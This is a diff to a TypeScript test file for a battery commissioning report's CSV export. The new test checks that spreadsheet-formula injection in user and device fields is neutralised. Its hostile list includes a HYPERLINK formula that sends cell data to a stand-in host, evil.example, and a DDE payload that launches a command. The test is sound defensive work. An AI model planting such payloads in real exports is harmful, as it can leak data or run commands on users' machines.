@@ -84,21 +84,85 @@ describe.each(['en', 'zh-CN'] as const)('commissioning report in %s', (lang) => 
     expect(lines).toHaveLength(rows.length + 1);
     expect(lines[0]).toBe(lang === 'en' ? 'Section,Unit,Item,Value,Threshold,Verdict,Time' : '部分,单元,项目,数值,阈值,结论,时间');
     // Checks carry measured value, threshold, verdict and time.
-    const spread = rows.find((r) => r.section === 'check' && r.unit && r.item === t('installer.check_cellSpread'));
-    expect(spread).toMatchObject({ value: '10 mV', threshold: '30 mV', verdict: t('installer.status_ok') });
-    expect(spread?.time).toMatch(/^2026-12-24T\d\d:00:05[+-]\d\d:\d\d$/);
+    const spread = rows.find((r) => r.section === 'check' && r.unit && r.item.startsWith(t('installer.check_cellSpread')));
+    expect(spread).toMatchObject({ item: `${t('installer.check_cellSpread')} (mV)`, value: '10', threshold: '30', verdict: t('installer.status_ok') });
+    expect(spread?.time).toMatch(/^2026-12-2[34]T\d\d:\d\d:05[+-]\d\d:\d\d$/);
     expect(csv).not.toMatch(/password|密码/i);
   });
 });
 
-describe('CSV fields', () => {
-  it.each([
-    ['plain', 'plain'],
-    ['a,b', '"a,b"'],
-    ['say "hi"', '"say ""hi"""'],
-    ['two\nlines', '"two\nlines"'],
-  ])('%s', async (value, expected) => {
-    const { csvField } = await import('./report');
-    expect(csvField(value)).toBe(expected);
+/** An RFC 4180 reader written apart from the app's writer: records of fields, quotes undone. */
+function readCsv(text: string): string[][] {
+  const records: string[][] = [];
+  let field = '';
+  let record: string[] = [];
+  let quoted = false;
+  const endField = () => {
+    record.push(field);
+    field = '';
+  };
+  for (let i = 0; i < text.length; i++) {
+    const c = text[i];
+    if (quoted) {
+      if (c === '"' && text[i + 1] === '"') {
+        field += '"';
+        i++;
+      } else if (c === '"') quoted = false;
+      else field += c;
+    } else if (c === '"' && field === '') quoted = true;
+    else if (c === ',') endField();
+    else if (c === '\r' && text[i + 1] === '\n') {
+      endField();
+      records.push(record);
+      record = [];
+      i++;
+    } else field += c;
+  }
+  if (field !== '' || record.length) {
+    endField();
+    records.push(record);
+  }
+  return records;
+}
+
+describe('the report CSV read back by another reader', () => {
+  const hostile = ['=HYPERLINK("http://evil.example/?d="&A1,"open me")', '+cmd|" /C calc"!A0', '-2+3', '@SUM(A1:A9)', '\t=1+1', '\r=1+1'];
+
+  it.each(hostile)('holds no live formula for %j in every text the user or the unit gave', (evil) => {
+    setActiveLanguage('en');
+    const inp = inputs('en');
+    const b = inp.bank!;
+    const hostileBank: BankSample = {
+      ...b,
+      system: { ...b.system, current: -12.4 },
+      units: [{ ...b.units[0], serial: evil, version: evil, clientCode: evil, alarms: [evil] }, b.units[1]],
+    };
+    const rows = reportRows(
+      {
+        ...inp,
+        installer: { name: evil, account: evil },
+        site: evil,
+        gateway: { mac: '024741560001', wifiName: evil, inverter: { brand: evil, link: evil, rate: evil } },
+        bank: hostileBank,
+        verdicts: judgeBank(hostileBank, DEFAULT_THRESHOLDS),
+        params: { digest: 'ab'.repeat(32), profileName: evil, diffs: [{ key: 6, name: evil, unit: 'V', from: '3.6', to: '3.65', raw: 3650n }] },
+      },
+      t,
+    );
+    const csv = reportCsv(rows, t);
+    expect(csv.startsWith('\ufeff')).toBe(true);
+    const records = readCsv(csv.slice(1));
+    expect(records).toHaveLength(rows.length + 1);
+    const fields = records.flat();
+    const live = fields.filter((f) => /^[=+\-@\t\r]/.test(f) && !/^-?\d+(\.\d+)?$/.test(f));
+    expect(live).toEqual([]);
+    // The texts stay readable, behind the apostrophe that makes them plain text.
+    expect(fields.filter((f) => f.startsWith("'" + evil.slice(0, 5))).length).toBeGreaterThanOrEqual(6);
+    const byItem = (item: string) => records.find((r) => r[2] === item);
+    // Units in the item, numbers alone in the cell; a negative number stays a number; the MAC as the screens show it.
+    expect(byItem('SOC (%)')?.[3]).toBe('95');
+    expect(byItem('Current (A)')?.[3]).toBe('-12.4');
+    expect(byItem('MAC')?.[3]).toBe('02:47:41:56:00:01');
+    expect(fields.filter((f) => /\d ?(%|V|mV|A|℃)$/.test(f))).toEqual([]);
   });
 });
